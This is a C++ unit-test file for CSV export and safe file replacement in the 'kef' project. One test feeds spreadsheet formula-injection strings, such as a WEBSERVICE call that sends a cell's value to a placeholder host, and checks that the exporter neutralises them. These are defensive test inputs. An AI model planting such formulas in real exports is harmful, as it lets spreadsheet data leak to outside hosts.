#include "io/csv.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <sstream>

#include "testing/memory_files.h"
#include "testing/temporary_directory.h"
#include "text/cp437.h"

namespace kef {
namespace {

TEST(Csv, QuotesOnlyWhatNeedsIt) {
    struct Case {
        std::string field;
        std::string want;
    };
    const Case cases[] = {
        {"Meier", "Meier"},
        {"", ""},
        {"-1250", "-1250"},
        {"TA nT 4 >12 [1.5] (2), 2 DP", "TA nT 4 >12 [1.5] (2), 2 DP"},
        {"Müller"_cp, "Müller"},  // CP437 inside, UTF-8 in the file
        {"Le;Blanc", "\"Le;Blanc\""},
        {"Der \"Bomber\"", "\"Der \"\"Bomber\"\"\""},
        {"\"", "\"\"\"\""},
        {"zwei\nZeilen", "\"zwei\nZeilen\""},
        {"CR\r", "\"CR\r\""},
        {"3.1 ", "\"3.1 \""},  // an automatic name ends with a space
        {" vorn", "\" vorn\""},
        {"in der Mitte", "in der Mitte"},
        {"Gärtner; \"Jö\""_cp, "\"Gärtner; \"\"Jö\"\"\""},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(c.want, csv_field(c.field)) << c.field;
    }
}

TEST(Csv, AFieldThatBeginsAsAFormulaIsMarkedAsText) {
    struct Case {
        std::string field;
        std::string want;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x/\")", "\"'=HYPERLINK(\"\"http://x/\"\")\""},
        {"=WEBSERVICE(\"http://x/\"&B3)", "\"'=WEBSERVICE(\"\"http://x/\"\"&B3)\""},
        {"=1+2", "'=1+2"},
        {"+49 Tor", "'+49 Tor"},
        {"-Meier", "'-Meier"},
        {"-", "'-"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tTab", "'\tTab"},
        {"\rCR", "\"'\rCR\""},
        {"=Gärtner; 1"_cp, "\"'=Gärtner; 1\""},
        // Numbers stay numbers, and a sign inside a field is no formula.
        {"-1250", "-1250"},
        {"+7", "+7"},
        {"-12.5", "-12.5"},
        {"-3,75", "-3,75"},
        {"-1.", "'-1."},
        {"-1e5", "'-1e5"},
        {"Meier-Lüdenscheidt"_cp, "Meier-Lüdenscheidt"},
        {"a=b", "a=b"},
        {"'=schon Text", "'=schon Text"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(c.want, csv_field(c.field)) << c.field;
    }
    // A name as typed, in UTF-8, is marked alike.
    EXPECT_EQ("\"'=Gärtner; 1\"", csv_utf8_field("=Gärtner; 1"));
    EXPECT_EQ("'@Jörg", csv_utf8_field("@Jörg"));
    EXPECT_EQ("-7", csv_utf8_field("-7"));
}

TEST(Csv, RowsEndInCrLfAfterTheByteOrderMark) {
    EXPECT_EQ("a;;\"b;c\"\r\n", csv_line({"a", "", "b;c"}));
    EXPECT_EQ("\"\"\r\n", csv_line({""}));  // one empty field is no empty line
    EXPECT_EQ("\r\n", csv_line({}));
    EXPECT_EQ("\xEF\xBB\xBFSpieler;Wert\r\nK\xC3\xB6hler;-5\r\n",
              csv_text({{"Spieler", "Wert"}, {"Köhler"_cp, "-5"}}));
    EXPECT_EQ("\xEF\xBB\xBF", csv_text({}));
}

TEST(ReplaceFile, WritesTheWholeFileAndReplacesAnOldOne) {
    MemoryFileSystem files;
    files.files["kader.csv"] = "alt";
    files.files["kader.csv.tmp"] = "fremd";  // somebody's file: a second name is taken
    EXPECT_TRUE(replace_file(files, {"kader.csv", "kader.csv"}, csv_text({{"a", "b"}})).ok());
    EXPECT_EQ(
        "\xEF\xBB\xBF"
        "a;b\r\n",
        files.files["kader.csv"]);
    EXPECT_EQ("fremd", files.files["kader.csv.tmp"]);
    EXPECT_EQ(2u, files.files.size());
    EXPECT_EQ(0u, files.open_files);
}

TEST(ReplaceFile, AFailureLeavesTheOldFileAndNoTemporary) {
    struct Case {
        const char* what;
        std::size_t write_limit;  // bytes the temporary file takes
        bool rename_fails;
        std::size_t max_open_files;
        Status::Kind want;
    };
    const Case cases[] = {
        {"no file can be made", SIZE_MAX, false, 0, Status::Kind::cannot_open},
        {"the first byte fails", 0, false, 64, Status::Kind::cannot_write},
        {"a byte in the middle fails", 5, false, 64, Status::Kind::cannot_write},
        {"the name cannot be replaced", SIZE_MAX, true, 64, Status::Kind::cannot_open},
    };
    for (const Case& c : cases) {
        for (const bool old_file : {false, true}) {
            MemoryFileSystem files;
            if (old_file) files.files["kader.csv"] = "alt";
            files.write_limits["kader.csv.tmp"] = c.write_limit;
            if (c.rename_fails) files.rename_faults.insert("kader.csv");
            files.max_open_files = c.max_open_files;
            // The status names the file as kef shows it, not as the host spells it.
            const Status status = replace_file(files, {"Kader.csv", "kader.csv"}, "neuer Inhalt");
            EXPECT_EQ(c.want, status.kind()) << c.what;
            EXPECT_EQ("Kader.csv", status.item()) << c.what;
            EXPECT_EQ(old_file ? 1u : 0u, files.files.size()) << c.what;
            if (old_file) {
                EXPECT_EQ("alt", files.files["kader.csv"]) << c.what;
            }
            EXPECT_EQ(0u, files.open_files) << c.what;
        }
    }
}

std::string content_of(const std::string& name) {
    std::ifstream in(name, std::ios::binary);
    std::ostringstream text;
    text << in.rdbuf();
    return text.str();
}

TEST(ReplaceFile, OnTheRealFileSystem) {
    TemporaryDirectory dir("kef-csv-test");
    RealFileSystem files;
    std::ofstream(dir.name("kader.csv")) << "alt";
    const auto name = [&dir](const char* file) { return FileName{file, dir.name(file)}; };
    EXPECT_TRUE(replace_file(files, name("kader.csv"), "neu\r\n").ok());
    EXPECT_EQ("neu\r\n", content_of(dir.name("kader.csv")));

    // A directory in the way, and a directory that is missing, leave nothing behind.
    std::filesystem::create_directory(dir.path / "ordner.csv");
    EXPECT_EQ(Status::cannot_open("ordner.csv"), replace_file(files, name("ordner.csv"), "x"));
    EXPECT_EQ(Status::cannot_open("fehlt/kader.csv"),
              replace_file(files, name("fehlt/kader.csv"), "x"));
    EXPECT_EQ((std::vector<std::string>{"kader.csv", "ordner.csv"}), dir.files());

    EXPECT_NE(0, files.remove(dir.name("ordner.csv")));  // remove takes files only
    EXPECT_EQ(0, files.remove(dir.name("kader.csv")));
    EXPECT_EQ(std::vector<std::string>{"ordner.csv"}, dir.files());
}

}  // namespace
}  // namespace kef
